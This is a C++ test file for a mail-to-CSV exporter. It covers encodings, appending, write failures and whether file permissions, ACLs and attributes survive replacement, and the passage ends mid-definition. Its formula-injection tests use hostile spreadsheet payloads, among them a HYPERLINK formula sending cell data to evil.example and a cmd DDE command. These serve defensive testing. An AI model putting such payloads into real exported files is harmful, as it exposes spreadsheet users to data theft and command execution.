#include "project/TCSVExporter.h"

#include "FileAttributesSupport.h"
#include "TestSupport.h"
#include "platform/Exception.h"
#include "project/ExportTestSupport.h"
#include "text/CSV.Reader.h"
#include "text/CsvTestSupport.h"

#include <QDir>
#include <QScopeGuard>

#include <gtest/gtest.h>

#include <cstring>
#include <fcntl.h>
#include <functional>
#include <grp.h>
#include <memory>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

using namespace ExportTest;
using namespace std::string_view_literals;
using CsvTest::ReadCsvBytes;

namespace {

const QStringList kHeader = {Text(u"件名"),   Text(u"送信者"), Text(u"送信者(名前)"),
                             Text(u"送信者(メールアドレス)"), Text(u"宛先"), Text(u"宛先(名前)"),
                             Text(u"宛先(メールアドレス)"), Text(u"送信日"), Text(u"本文")};

// From a display name in UTF-8 encoded words (YAMADA in kanji), a subject in
// ISO-2022-JP (KONNICHIWA), a body of two lines.
const RawLines kJapanese = MailLines(
    "From: =?UTF-8?B?5bGx55Sw?= <yamada@example.com>\n"
    "To: b@example.com\n"
    "Subject: =?ISO-2022-JP?B?GyRCJDMkcyRLJEEkTxsoQg==?=\n"
    "Date: Wed, 05 Mar 2014 09:07:03 +0900\n"
    "\n"
    "line1\n"
    "line2");

// No date, hostile cells: comma, quote, a leading blank and NUL in the body.
const RawLines kHostile = MailLines(Bytes(
    "From: \"Doe, John\" <john@example.com>\n"
    "To: \"A \\\"B\\\" C\" <abc@example.com>, d@example.com\n"
    "Subject: lead, \"quoted\"\n"
    "\n"
    "  x\0y,z"
    "\n\"q\""sv));

const QStringList kJapaneseRow = {Text(u"こんにちは"), Text(u"山田 <yamada@example.com>"), Text(u"山田"),
                                  "yamada@example.com", "b@example.com", "", "b@example.com",
                                  "2014/3/5 9:07:03", "line1\nline2"};

std::unique_ptr<TCSVExporter> Exporter(const QString& path, bool append = false, int codePage = 1, int lineFeed = 0)
{
    auto exporter = std::make_unique<TCSVExporter>();
    exporter->SetFileName(path);
    exporter->SetAppend(append);
    exporter->SetCodePage(codePage);
    exporter->SetLineFeed(lineFeed);
    return exporter;
}

CsvTest::TReadBack ReadBack(const QString& path, bool utf8 = true)
{
    return ReadCsvBytes(ReadFile(path), utf8);
}

void ExpectRaises(const std::function<void()>& step, const QString& start, const QString& part)
{
    try {
        step();
        ADD_FAILURE() << "reported as written";
    } catch (const Exception& e) {
        EXPECT_TRUE(e.Message().startsWith(start)) << S(e.Message());
        EXPECT_TRUE(e.Message().contains(part)) << S(e.Message());
    }
}

QString Reason(int error)
{
    return QString::fromLocal8Bit(std::strerror(error));
}

QString WriteFailed(const QString& path)
{
    return QStringLiteral("ファイル \"") + path + QStringLiteral("\" に書き込めません。");
}

const QString kCreateFailed = QStringLiteral("ファイルの作成に失敗しました。\n");

// ---------------------------------------------------------------------------
// Columns and code pages
// ---------------------------------------------------------------------------

TEST(TCSVExporter, WritesTheHeaderAndNineColumnsInBothCodePages)
{
    UseTokyoTime();
    for (int codePage : {0, 1}) {
        for (int lineFeed : {0, 1}) {
            SCOPED_TRACE(testing::Message() << "code page " << codePage << " line feed " << lineFeed);
            TScratchFolder out;
            TFakeMailSource source("/stores/Inbox.mbx", {kJapanese, kHostile});
            ExportAll(*Exporter(out / "mails.csv", false, codePage, lineFeed), source);
            const CsvTest::TReadBack back = ReadBack(out / "mails.csv", codePage == 1);
            ASSERT_EQ(S(back.error), "");
            QStringList japanese = kJapaneseRow;
            if (lineFeed == 1)
                japanese[8] = "line1\r\nline2";
            const QStringList hostile = {"lead, \"quoted\"",
                                         "\"Doe, John\" <john@example.com>",
                                         "Doe, John",
                                         "john@example.com",
                                         "\"A \\\"B\\\" C\" <abc@example.com>, d@example.com",
                                         "A \\\"B\\\" C",
                                         "abc@example.com",
                                         "1899/12/30 0:00:00",
                                         lineFeed == 1 ? "  xy,z\r\n\"q\"" : "  xy,z\n\"q\""};
            ASSERT_EQ(back.rows.size(), 3u);
            EXPECT_EQ(back.rows[0], kHeader);
            EXPECT_EQ(back.rows[1], japanese);
            EXPECT_EQ(back.rows[2], hostile);
        }
    }
}

// The row is written as before, "?" in place of what Shift_JIS cannot hold,
// and the mail says so; in UTF-8 nothing is lost.
TEST(TCSVExporter, TellsEachMailWhoseRowLostCharacters)
{
    TFakeMailSource source("/stores/Inbox.mbx",
                           {MailLines("Subject: plain\n\nbody"),
                            MailLines("Subject: s\nContent-Type: text/plain; charset=UTF-8\n\ncaf\xC3\xA9"),
                            MailLines("Subject: plain\n\nbody")});
    for (const int codePage : {0, 1}) {
        SCOPED_TRACE(codePage);
        TScratchFolder out;
        auto exporter = Exporter(out / "mails.csv", false, codePage);
        std::vector<bool> lost;
        for (int i = 0; i < source.GetCount(); ++i) {
            exporter->ExportMail(&source, i);
            lost.push_back(exporter->LastMailLostCharacters());
        }
        exporter->FinishExport();
        EXPECT_EQ(lost, (std::vector<bool>{false, codePage == 0, false}));
        const CsvTest::TReadBack back = ReadBack(out / "mails.csv", codePage == 1);
        ASSERT_EQ(back.rows.size(), 4u);
        EXPECT_EQ(back.rows[2][8], codePage == 0 ? QStringLiteral("caf?") : QStringLiteral("caf\u00E9"));
    }
}

TEST(TCSVExporter, CodePageAndLineFeedIndexesOutsideTheRangeBecomeZero)
{
    EXPECT_EQ(CsvCodePageOfIndex(1), 65001);
    EXPECT_EQ(CsvCodePageOfIndex(0), 0);
    EXPECT_EQ(CsvCodePageOfIndex(2), 0);
    TScratchFolder out;
    TFakeMailSource source("/stores/Inbox.mbx", {kJapanese});
    ExportAll(*Exporter(out / "a.csv", false, 7, 7), source);
    const QByteArray bytes = ReadFile(out / "a.csv");
    EXPECT_FALSE(bytes.startsWith("\xEF\xBB\xBF"));
    EXPECT_TRUE(bytes.contains("\"line1\nline2\"\r\n"));
}

// ---------------------------------------------------------------------------
// Cells that a spreadsheet would run as formulas
// ---------------------------------------------------------------------------

struct FormulaRow {
    const char* Name;
    // Header values and body of the mail; nullptr keeps the plain one.
    const char* From;
    const char* To;
    const char* Subject;
    const char* Body;
    qsizetype BodySize;
    // The cells that differ from those of the plain mail, by column.
    std::vector<std::pair<int, const char16_t*>> Cells;
};

class CsvFormulaCell : public testing::TestWithParam<FormulaRow> {};

// Read back through the program's own CSV reader, as a table the
// apostrophe is the only change: in front of the cells that start a
// formula once the writer has cleaned them, nowhere else.
TEST_P(CsvFormulaCell, GetsAnApostropheOnlyWhereMailTextWouldStartAFormula)
{
    UseTokyoTime();
    const FormulaRow& row = GetParam();
    QByteArray mail = "From: " + QByteArray(row.From ? row.From : "a@example.com") + "\nTo: "
        + QByteArray(row.To ? row.To : "b@example.com") + "\nSubject: "
        + QByteArray(row.Subject ? row.Subject : "plain") + "\n\n"
        + (row.Body ? QByteArray(row.Body, row.BodySize) : QByteArray("body"));
    TScratchFolder out;
    TFakeMailSource source("/stores/Inbox.mbx", {MailLines(mail)});
    ExportAll(*Exporter(out / "a.csv"), source);

    QStringList expected = {"plain", "a@example.com", "", "a@example.com", "b@example.com", "",
                            "b@example.com", "1899/12/30 0:00:00", "body"};
    for (const auto& [column, cell] : row.Cells)
        expected[column] = Text(cell);
    TCsv csv;
    ASSERT_TRUE(csv.LoadFromFile(out / "a.csv")) << S(csv.FErrorMessage);
    ASSERT_EQ(csv.GetRowSize(), 2);
    EXPECT_EQ(csv.GetRow(0), kHeader);
    EXPECT_EQ(csv.GetRow(1), expected);
}

#define BODY(text) text, qsizetype(sizeof(text) - 1)

INSTANTIATE_TEST_SUITE_P(
    Cells, CsvFormulaCell,
    testing::Values(
        FormulaRow{"HyperlinkInTheSubject", nullptr, nullptr,
                   "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")", BODY("body"),
                   {{0, u"'=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"}}},
        FormulaRow{"CommandInTheSubject", nullptr, nullptr, "+cmd|' /C calc'!A0", BODY("body"),
                   {{0, u"'+cmd|' /C calc'!A0"}}},
        FormulaRow{"SenderAndItsName", "@SUM(1+1) <a@example.com>", nullptr, nullptr, BODY("body"),
                   {{1, u"'@SUM(1+1) <a@example.com>"}, {2, u"'@SUM(1+1)"}}},
        FormulaRow{"SenderAddress", "=1+1@example.com", nullptr, nullptr, BODY("body"),
                   {{1, u"'=1+1@example.com"}, {3, u"'=1+1@example.com"}}},
        FormulaRow{"RecipientsAndTheirName", nullptr, "-2+3 <c@example.com>, d@example.com", nullptr,
                   BODY("body"),
                   {{4, u"'-2+3 <c@example.com>, d@example.com"}, {5, u"'-2+3"}, {6, u"c@example.com"}}},
        FormulaRow{"Body", nullptr, nullptr, nullptr, BODY("-1+1\nsecond line"), {{8, u"'-1+1\nsecond line"}}},
        // The writer removes NUL, so the cell as written starts with "=".
        FormulaRow{"BodyAfterANul", nullptr, nullptr, nullptr, BODY("\0=1+1"), {{8, u"'=1+1"}}},
        FormulaRow{"BodyAfterBlanksAndATab", nullptr, nullptr, nullptr, BODY("  \t=1+1"), {{8, u"'  \t=1+1"}}},
        FormulaRow{"BodyAfterALineBreak", nullptr, nullptr, nullptr, BODY("\n@A1"), {{8, u"'\n@A1"}}},
        // Left as they are: the sign later in the cell, a cell already
        // starting with an apostrophe, blanks alone.
        FormulaRow{"SignsInside", nullptr, "x-y <b@example.com>", "Re: a=b", BODY("1+1=2"),
                   {{0, u"Re: a=b"}, {4, u"x-y <b@example.com>"}, {5, u"x-y"}, {8, u"1+1=2"}}},
        FormulaRow{"ApostropheAlready", nullptr, nullptr, "'=1", BODY("  \tplain"),
                   {{0, u"'=1"}, {8, u"  \tplain"}}}),
    [](const testing::TestParamInfo<FormulaRow>& info) { return std::string(info.param.Name); });

#undef BODY

// ---------------------------------------------------------------------------
// Appending
// ---------------------------------------------------------------------------

TEST(TCSVExporter, TwoAppendingRunsGiveTheHeaderOnce)
{
    UseTokyoTime();
    for (bool firstAppends : {false, true}) {
        SCOPED_TRACE(firstAppends);
        TScratchFolder out;
        TFakeMailSource source("/stores/Inbox.mbx", {kJapanese});
        ExportAll(*Exporter(out / "a.csv", firstAppends), source);
        ExportAll(*Exporter(out / "a.csv", true), source);
        const CsvTest::TReadBack back = ReadBack(out / "a.csv");
        ASSERT_EQ(S(back.error), "");
        EXPECT_EQ(back.rows, (std::vector<QStringList>{kHeader, kJapaneseRow, kJapaneseRow}));
    }
}

TEST(TCSVExporter, AppendingToAFileWithoutRowsOrWithoutAFinalBreak)
{
    UseTokyoTime();
    const struct {
        const char* name;
        QByteArray before;
        std::vector<QStringList> expected;
    } rows[] = {
        {"an empty file gets the mark and the header", "", {kHeader, kJapaneseRow}},
        {"a file of only the mark gets the header", "\xEF\xBB\xBF", {kHeader, kJapaneseRow}},
        {"a last row without break is not glued", "\xEF\xBB\xBF" "old,row", {{"old", "row"}, kJapaneseRow}},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        TScratchFolder out;
        ASSERT_TRUE(WriteFile(out / "a.csv", row.before));
        TFakeMailSource source("/stores/Inbox.mbx", {kJapanese});
        ExportAll(*Exporter(out / "a.csv", true), source);
        const CsvTest::TReadBack back = ReadBack(out / "a.csv");
        ASSERT_EQ(S(back.error), "");
        EXPECT_EQ(back.rows, row.expected);
    }
}

TEST(TCSVExporter, ACancelledRunKeepsTheHeaderAndItsRows)
{
    UseTokyoTime();
    TScratchFolder out;
    TFakeMailSource source("/stores/Inbox.mbx", {kJapanese});
    {
        auto exporter = Exporter(out / "a.csv");
        exporter->ExportMail(&source, 0);
    }
    EXPECT_EQ(ReadBack(out / "a.csv").rows, (std::vector<QStringList>{kHeader, kJapaneseRow}));
}

TEST(TCSVExporter, SettingANewFileNameClosesTheOpenOne)
{
    UseTokyoTime();
    TScratchFolder out;
    TFakeMailSource source("/stores/Inbox.mbx", {kJapanese});
    auto exporter = Exporter(out / "a.csv");
    exporter->ExportMail(&source, 0);
    exporter->SetFileName(out / "b.csv");
    exporter->ExportMail(&source, 0);
    exporter->FinishExport();
    for (const char* name : {"a.csv", "b.csv"})
        EXPECT_EQ(ReadBack(out / name).rows, (std::vector<QStringList>{kHeader, kJapaneseRow})) << name;
}

// ---------------------------------------------------------------------------
// Failures are raised, never an export that ends as complete
// ---------------------------------------------------------------------------

TEST(TCSVExporter, AFileThatCannotBeOpenedIsRaised)
{
    TScratchFolder out;
    ASSERT_TRUE(WriteFile(out / "plain", "plain"));
    ASSERT_TRUE(WriteFile(out / "utf8.csv", "\xEF\xBB\xBF" "a\r\n"));
    const struct {
        const char* name;
        QString path;
        bool append;
        int codePage;
        QString reason;
    } rows[] = {
        {"empty name", "", false, 1, Reason(ENOENT)},
        {"missing folder", out / "missing/a.csv", false, 1, Reason(ENOENT)},
        {"below a file", out / "plain/a.csv", true, 1, Reason(ENOTDIR)},
        // A refusal of our own, told in our own words.
        {"a folder at the path", out.Path(), false, 1, Text(u"フォルダを指している")},
        {"CP932 appended to a UTF-8 file", out / "utf8.csv", true, 0, Text(u"文字コード")},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        TFakeMailSource source("/stores/Inbox.mbx", {kJapanese});
        auto exporter = Exporter(row.path, row.append, row.codePage);
        ExpectRaises([&] { exporter->ExportMail(&source, 0); }, kCreateFailed + row.path + u'\n', row.reason);
        EXPECT_NO_THROW(exporter->FinishExport());
    }
    EXPECT_EQ(FolderTree(out.Path()), (TFiles{{"plain", "plain"}, {"utf8.csv", "\xEF\xBB\xBF" "a\r\n"}}));
}

TEST(TCSVExporter, AFullDiskIsRaisedAndNoHalfRowStays)
{
    UseTokyoTime();
    const QByteArray old = "\xEF\xBB\xBF" "old\r\n";
    const struct {
        const char* name;
        bool append;
        rlim_t limit;
        bool finishRaises;
        int rowsRead;  // rows the file holds afterwards, the header included; -1: the old file
    } rows[] = {
        {"the header of a new file fails: the old file stays", false, 100, false, -1},
        {"a row of a new file fails: the old file stays", false, 300, true, -1},
        {"a row appended fails: the rows before stay whole", true, 200, false, 2},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        TScratchFolder out;
        const QString path = out / "a.csv";
        ASSERT_TRUE(WriteFile(path, old));
        TFakeMailSource source("/stores/Inbox.mbx", {kJapanese, kJapanese, kJapanese});
        auto exporter = Exporter(path, row.append);
        {
            TFileSizeLimit limit(row.limit);
            bool failed = false;
            for (int i = 0; i < source.GetCount() && !failed; ++i) {
                try {
                    exporter->ExportMail(&source, i);
                } catch (const Exception& e) {
                    failed = true;
                    EXPECT_TRUE(e.Message().startsWith(WriteFailed(path))) << S(e.Message());
                    EXPECT_TRUE(e.Message().contains(Reason(EFBIG))) << S(e.Message());
                }
            }
            EXPECT_TRUE(failed);
            if (row.finishRaises) {
                ExpectRaises([&] { exporter->FinishExport(); }, WriteFailed(path), QString());
            } else {
                EXPECT_NO_THROW(exporter->FinishExport());
            }
        }
        EXPECT_EQ(FolderContents(out.Path()).size(), 1u);
        if (row.rowsRead < 0) {
            EXPECT_EQ(ReadFile(path), old);
        } else {
            const CsvTest::TReadBack back = ReadBack(path);
            ASSERT_EQ(S(back.error), "");
            EXPECT_EQ(int(back.rows.size()), row.rowsRead);
        }
    }
}

TEST(TCSVExporter, AFailedCloseIsRaisedByFinishExport)
{
    TScratchFolder out;
    const QString path = out / "a.csv";
    TFakeMailSource source("/stores/Inbox.mbx", {kJapanese});
    auto exporter = Exporter(path);
    exporter->ExportMail(&source, 0);
    // A folder that took the name meanwhile cannot be replaced by the file.
    ASSERT_TRUE(QDir().mkpath(path + "/inside"));
    ExpectRaises([&] { exporter->FinishExport(); }, WriteFailed(path), QString());
    EXPECT_EQ(FolderTree(out.Path()), (TFiles{{"a.csv", "<dir>"}, {"a.csv/inside", "<dir>"}}));
}

TEST(TCSVExporter, OnlyTheProgramsExceptionLeavesExportMail)
{
    TScratchFolder out;
    TBrokenMailSource source;
    auto exporter = Exporter(out / "a.csv");
    ExpectRaises([&] { exporter->ExportMail(&source, 0); }, "broken store", QString());
}

} // namespace

// ---------------------------------------------------------------------------
// A file written anew or appended to keeps who may read and write it
// ---------------------------------------------------------------------------

namespace {

// The user who runs the export when the test runs as root ("nobody"): root
// may write anything, so another user's file and a sticky or read-only
// folder only mean what they mean to a user when a user runs the export.
constexpr uid_t kUserId = 65534;
constexpr gid_t kUserGroup = 65534;

// What else says who may use the file, or where else it is seen.
enum class TShare {
    None,
    // A colleague given read through an ACL, the owning group nothing (a
    // mode of 640 shown, the group bits being the ACL's mask), and a user
    // attribute.
    AclAndAttribute,
    // A second name (a hard link) in the folder above.
    SecondName,
    // An attribute only root may set (security.*), set by root.
    SecurityAttribute,
    // No ACL on the file, but a default ACL on its folder that would give
    // a colleague read on a file made there.
    FolderDefaultAcl,
    // The ACL and user attribute of AclAndAttribute, and a file capability
    // (set by root), which Linux takes off a file whenever it is written to.
    Capability,
};

enum class TPlace {
    OwnFolder,       // the runner's folder (0755)
    StickyFolder,    // root's folder 1777, as /tmp
    ReadOnlyFolder,  // the runner's folder 0555
};

struct ReplaceRow {
    const char* name;
    TPlace place;
    bool othersFile;  // the file is root's, not the runner's
    mode_t mode;      // of the file before and, when written, after
    bool append;
    bool asRoot;      // root runs the export itself
    bool written;     // else refused before any mail, the file unchanged
    const char* refusal;  // part of the refusal's reason
    TShare share = TShare::None;
};

const char kOwnerNotKept[] = "所有者を変えずに置き換えることができません";
const char kSecondName[] = "ほかの名前（ハードリンク）もあるファイルのため、置き換えるとその名前には元の内容が残ります。"
                           "追記するか、別のファイルを指定してください。";
const char kSecurityNotKept[] = "拡張属性「security.quorvane-test」を新しいファイルに付けられないため（";
const char kCapabilityNotKept[] = "拡張属性「security.capability」を新しいファイルに付けられないため（";

const ReplaceRow kReplaceRows[] = {
    {"anew over the runner's 600 file: stays 600", TPlace::OwnFolder, false, 0600, false, false, true, ""},
    {"anew over the runner's 644 file: stays 644", TPlace::OwnFolder, false, 0644, false, false, true, ""},
    {"appended to the runner's 600 file", TPlace::OwnFolder, false, 0600, true, false, true, ""},
    {"appended to the runner's 644 file", TPlace::OwnFolder, false, 0644, true, false, true, ""},
    {"anew over another user's writable file: refused", TPlace::OwnFolder, true, 0666, false, false, false,
     kOwnerNotKept},
    {"appended to another user's writable file, in place", TPlace::OwnFolder, true, 0666, true, false, true, ""},
    {"anew over another user's file in a sticky folder: refused", TPlace::StickyFolder, true, 0666, false, false,
     false, kOwnerNotKept},
    {"appended to another user's file in a sticky folder", TPlace::StickyFolder, true, 0666, true, false, true, ""},
    {"anew in a read-only folder: refused", TPlace::ReadOnlyFolder, false, 0644, false, false, false, ""},
    {"appended in a read-only folder", TPlace::ReadOnlyFolder, false, 0644, true, false, true, ""},
    {"anew by root over a user's 640 file: owner and mode kept", TPlace::OwnFolder, false, 0640, false, true, true,
     ""},
    {"anew over a file shared by an ACL, with a user attribute: both kept", TPlace::OwnFolder, false, 0640, false,
     false, true, "", TShare::AclAndAttribute},
    {"anew in a folder with a default ACL over a file without: none given", TPlace::OwnFolder, false, 0640, false,
     false, true, "", TShare::FolderDefaultAcl},
    {"anew over a file with a second name: refused", TPlace::OwnFolder, false, 0644, false, false, false,
     kSecondName, TShare::SecondName},
    {"appended to a file with a second name: both names get the rows", TPlace::OwnFolder, false, 0644, true, false,
     true, "", TShare::SecondName},
    {"anew over a file with a security attribute: refused", TPlace::OwnFolder, false, 0644, false, false, false,
     kSecurityNotKept, TShare::SecurityAttribute},
    {"anew by root over a file with a security attribute: kept", TPlace::OwnFolder, false, 0644, false, true, true,
     "", TShare::SecurityAttribute},
    {"anew by root over a file with a capability, an ACL and a user attribute: all kept", TPlace::OwnFolder, false,
     0640, false, true, true, "", TShare::Capability},
    {"anew by its owner over a file with a capability: refused", TPlace::OwnFolder, false, 0640, false, false, false,
     kCapabilityNotKept, TShare::Capability},
};

// A colleague (named in the shared file's ACL) and a member of the file's
// owning group, neither of them the runner.
constexpr uid_t kColleague = 4242;
constexpr uid_t kGroupMember = 4343;
const QByteArray kSharedAcl = AttributeTest::AclBytes({{AttributeTest::kOwner, 6},
                                                       {AttributeTest::kNamedUser, 4, kColleague},
                                                       {AttributeTest::kOwningGroup, 0},
                                                       {AttributeTest::kMask, 4},
                                                       {AttributeTest::kOthers, 0}});
// What the test gives the old file, by its share: the new one must carry
// exactly these.
AttributeTest::TAttributes GivenAttributes(TShare share)
{
    const AttributeTest::TAttributes shared = {{AttributeTest::kAccessAcl, kSharedAcl}, {"user.note", "共有"}};
    switch (share) {
    case TShare::AclAndAttribute:
        return shared;
    case TShare::SecurityAttribute:
        return {{"security.quorvane-test", "label"}};
    case TShare::Capability: {
        constexpr int kNetRaw = 13;
        AttributeTest::TAttributes attributes = shared;
        attributes[AttributeTest::kCapability] = AttributeTest::CapabilityBytes({kNetRaw});
        return attributes;
    }
    case TShare::None:
    case TShare::SecondName:
    case TShare::FolderDefaultAcl:
        break;
    }
    return {};
}

// Whether the user uid, in the group gid alone, may open path to read it
// (root only: in a child that becomes that user).
bool MayRead(const QString& path, uid_t uid, gid_t gid)
{
    const QByteArray file = QFile::encodeName(path);
    const pid_t child = ::fork();
    if (child == 0) {
        const bool may = ::setgroups(0, nullptr) == 0 && ::setgid(gid) == 0 && ::setuid(uid) == 0
                         && ::open(file.constData(), O_RDONLY | O_CLOEXEC) >= 0;
        ::_exit(may ? 0 : 1);
    }
    int status = 0;
    return child > 0 && ::waitpid(child, &status, 0) == child && WIFEXITED(status) && WEXITSTATUS(status) == 0;
}

// The file's inode, 0 when it cannot be looked up.
ino_t InodeOf(const QString& path)
{
    struct stat info;
    return ::stat(QFile::encodeName(path).constData(), &info) == 0 ? info.st_ino : 0;
}

const QByteArray kOldFile = "\xEF\xBB\xBF" "old\r\n";

// The export in a child process, as root or as the user, under a umask that
// would not give a new file modeBefore; its exit status:
// 0 written, 1 refused by StartExport (message holds why), 2 anything else.
mode_t OtherUmask(mode_t mode)
{
    return (mode & 044) != 0 ? 077 : 022;
}

// afterStart, when given, runs in this process once the child's StartExport
// has opened the file and before the child writes a mail.
int ExportInChild(const QString& path, mode_t modeBefore, bool append, bool asUser, QString& message,
                  const std::function<void()>& afterStart = {})
{
    int pipeEnds[2];
    int started[2];
    int go[2];
    if (::pipe(pipeEnds) != 0 || ::pipe(started) != 0 || ::pipe(go) != 0)
        return 2;
    const pid_t child = ::fork();
    if (child == 0) {
        ::close(pipeEnds[0]);
        ::close(started[0]);
        ::close(go[1]);
        // A umask that would give a new file another mode (022 makes 600 a
        // 644 file, 077 makes 644 a 600 one) shows that the mode comes from
        // the old file.
        ::umask(OtherUmask(modeBefore));
        int status = 2;
        QByteArray said;
        if (!asUser || (::setgroups(0, nullptr) == 0 && ::setgid(kUserGroup) == 0 && ::setuid(kUserId) == 0)) {
            TFakeMailSource source("/stores/Inbox.mbx", {kJapanese});
            auto exporter = Exporter(path, append);
            status = 1;
            try {
                exporter->StartExport();
                status = 2;
                char step = 0;
                if (afterStart && (::write(started[1], "s", 1) != 1 || ::read(go[0], &step, 1) != 1))
                    ::_exit(2);
                ExportAll(*exporter, source);
                status = 0;
            } catch (const Exception& e) {
                said = e.Message().toUtf8();
            }
        }
        const bool sent = ::write(pipeEnds[1], said.constData(), size_t(said.size())) == said.size();
        ::_exit(sent ? status : 2);
    }
    ::close(pipeEnds[1]);
    ::close(started[1]);
    ::close(go[0]);
    // A child that failed before it started closes its end unwritten.
    char step = 0;
    if (afterStart && child > 0 && ::read(started[0], &step, 1) == 1) {
        afterStart();
        if (::write(go[1], "g", 1) != 1)
            ADD_FAILURE() << "the export was not told to go on";
    }
    ::close(started[0]);
    ::close(go[1]);
    QByteArray said;
    char buffer[4096];
    for (ssize_t got; (got = ::read(pipeEnds[0], buffer, sizeof buffer)) > 0;)
        said.append(buffer, got);
    ::close(pipeEnds[0]);
    int status = 0;
    if (child < 0 || ::waitpid(child, &status, 0) != child || !WIFEXITED(status))
        return 2;
    message = QString::fromUtf8(said);
    return WEXITSTATUS(status);
}

class CsvReplacing : public testing::TestWithParam<ReplaceRow> {};

TEST_P(CsvReplacing, KeepsWhoMayReadAndWriteTheFile)
{
    UseTokyoTime();
    const ReplaceRow& row = GetParam();
    const bool root = ::geteuid() == 0;
    if (!root && (row.othersFile || row.asRoot))
        GTEST_SKIP() << "another user's file can only be made by root";
    if (!root && row.place == TPlace::StickyFolder)
        GTEST_SKIP() << "a sticky folder of another user can only be made by root";
    if (!root && (row.share == TShare::SecurityAttribute || row.share == TShare::Capability))
        GTEST_SKIP() << "a security attribute can only be set by root";
    // Who runs the export and owns the "runner's" things.
    const bool asUser = root && !row.asRoot;
    const uid_t runner = root && !row.asRoot ? kUserId : ::geteuid();
    const gid_t runnerGroup = root && !row.asRoot ? kUserGroup : ::getegid();
    // The user's own file and folder when root runs the export.
    const uid_t fileOwner = row.othersFile ? 0 : (row.asRoot ? kUserId : runner);
    const gid_t fileGroup = row.othersFile ? 0 : (row.asRoot ? kUserGroup : runnerGroup);

    TScratchFolder scratch;
    const QByteArray top = QFile::encodeName(scratch.Path());
    ASSERT_EQ(::chmod(top.constData(), 0755), 0);
    const QString folder = scratch / "out";
    const QByteArray folderBytes = QFile::encodeName(folder);
    ASSERT_EQ(::mkdir(folderBytes.constData(), 0700), 0);
    const AttributeTest::TAttributes given = GivenAttributes(row.share);
    // The colleague may read the file through its ACL.
    const bool sharedByAcl = given.count(AttributeTest::kAccessAcl) != 0;
    const bool attributes = !given.empty() || row.share == TShare::FolderDefaultAcl;
    if (const QString reason = AttributeTest::AttributesUnsupported(folder); attributes && !reason.isEmpty())
        GTEST_SKIP() << reason.toStdString();
    if (row.share == TShare::FolderDefaultAcl) {
        ASSERT_EQ(AttributeTest::SetAttribute(folder, AttributeTest::kDefaultAcl, kSharedAcl), 0);
    }
    const QString path = folder + "/mails.csv";
    const QByteArray pathBytes = QFile::encodeName(path);
    ASSERT_TRUE(WriteFile(path, kOldFile));
    if (row.share == TShare::FolderDefaultAcl) {
        ASSERT_EQ(::removexattr(pathBytes.constData(), AttributeTest::kAccessAcl.constData()), 0);
    }
    ASSERT_EQ(::chmod(pathBytes.constData(), row.mode), 0);
    if (root) {
        ASSERT_EQ(::chown(pathBytes.constData(), fileOwner, fileGroup), 0);
    }
    // After the owner, whose change takes a capability off.
    ASSERT_EQ(AttributeTest::SetAttributes(path, given), 0);
    const QString otherName = scratch / "other.csv";
    if (row.share == TShare::SecondName) {
        ASSERT_EQ(::link(pathBytes.constData(), QFile::encodeName(otherName).constData()), 0);
    }
    const AttributeTest::TAttributes attributesBefore = AttributeTest::ReadAttributes(path);
    for (const auto& [name, value] : given) {
        ASSERT_EQ(attributesBefore.count(name), 1u) << name.toStdString();
        ASSERT_EQ(attributesBefore.at(name), value) << name.toStdString();
    }
    // Who may read the file besides its owner, asked of the system (root
    // only): the colleague only through the ACL, the group by the mode
    // unless the ACL denies it.
    const bool readers = root && (sharedByAcl || row.share == TShare::FolderDefaultAcl);
    const bool colleagueReads = sharedByAcl;
    const bool groupReads = !sharedByAcl && (row.mode & 040) != 0;
    const mode_t folderMode = row.place == TPlace::StickyFolder     ? 01777
                              : row.place == TPlace::ReadOnlyFolder ? 0555
                                                                    : 0755;
    if (root && row.place != TPlace::StickyFolder) {
        ASSERT_EQ(::chown(folderBytes.constData(), runner, runnerGroup), 0);
    }
    ASSERT_EQ(::chmod(folderBytes.constData(), folderMode), 0);
    // Taken back so the scratch folder can be removed.
    const auto restore = qScopeGuard([&] { ::chmod(folderBytes.constData(), 0755); });
    if (!asUser && row.place == TPlace::ReadOnlyFolder && ::access(folderBytes.constData(), W_OK) == 0)
        GTEST_SKIP() << "this process may write into a read-only folder";
    if (readers) {
        ASSERT_EQ(MayRead(path, kColleague, kColleague), colleagueReads);
        ASSERT_EQ(MayRead(path, kGroupMember, fileGroup), groupReads);
    }

    QString message;
    const int status = ExportInChild(path, row.mode, row.append, asUser, message);
    struct stat after;
    ASSERT_EQ(::stat(pathBytes.constData(), &after), 0);
    // Whatever happened, nobody else may read or write it now who could not before.
    EXPECT_EQ(after.st_mode & 07777, row.mode);
    EXPECT_EQ(after.st_uid, root ? fileOwner : ::geteuid());
    EXPECT_EQ(after.st_gid, root ? fileGroup : after.st_gid);
    EXPECT_EQ(AttributeTest::ReadAttributes(path), attributesBefore);
    if (readers) {
        EXPECT_EQ(MayRead(path, kColleague, kColleague), colleagueReads);
        EXPECT_EQ(MayRead(path, kGroupMember, fileGroup), groupReads);
    }
    if (row.share == TShare::SecondName) {
        EXPECT_EQ(InodeOf(otherName), InodeOf(path));
        EXPECT_EQ(ReadFile(otherName), ReadFile(path));
    }
    if (row.share == TShare::SecondName && !row.written) {
        EXPECT_EQ(message, kCreateFailed + path + u'\n' + QString::fromUtf8(kSecondName));
    }
    if (!row.written) {
        EXPECT_EQ(status, 1) << S(message);
        EXPECT_TRUE(message.startsWith(kCreateFailed + path + u'\n')) << S(message);
        EXPECT_TRUE(message.contains(QString::fromUtf8(row.refusal))) << S(message);
        EXPECT_EQ(ReadFile(path), kOldFile);
        EXPECT_EQ(FolderTree(folder), (TFiles{{"mails.csv", kOldFile}}));
        return;
    }
    ASSERT_EQ(status, 0) << S(message);
    const std::vector<QStringList> rows = row.append ? std::vector<QStringList>{{"old"}, kJapaneseRow}
                                                     : std::vector<QStringList>{kHeader, kJapaneseRow};
    EXPECT_EQ(ReadBack(path).rows, rows);
    EXPECT_EQ(FolderTree(folder).size(), 1u);
}

INSTANTIATE_TEST_SUITE_P(Files, CsvReplacing, testing::ValuesIn(kReplaceRows),
                         [](const testing::TestParamInfo<ReplaceRow>& info) { return TestNameOf(info.param.name); });

// What another program does at the path while the run writes its rows.
struct DuringRunRow {
    const char* name;
    // The run finds kOldFile at the path (0644, owned by the runner, with
    // user.note), else no entry.
    bool oldFile;
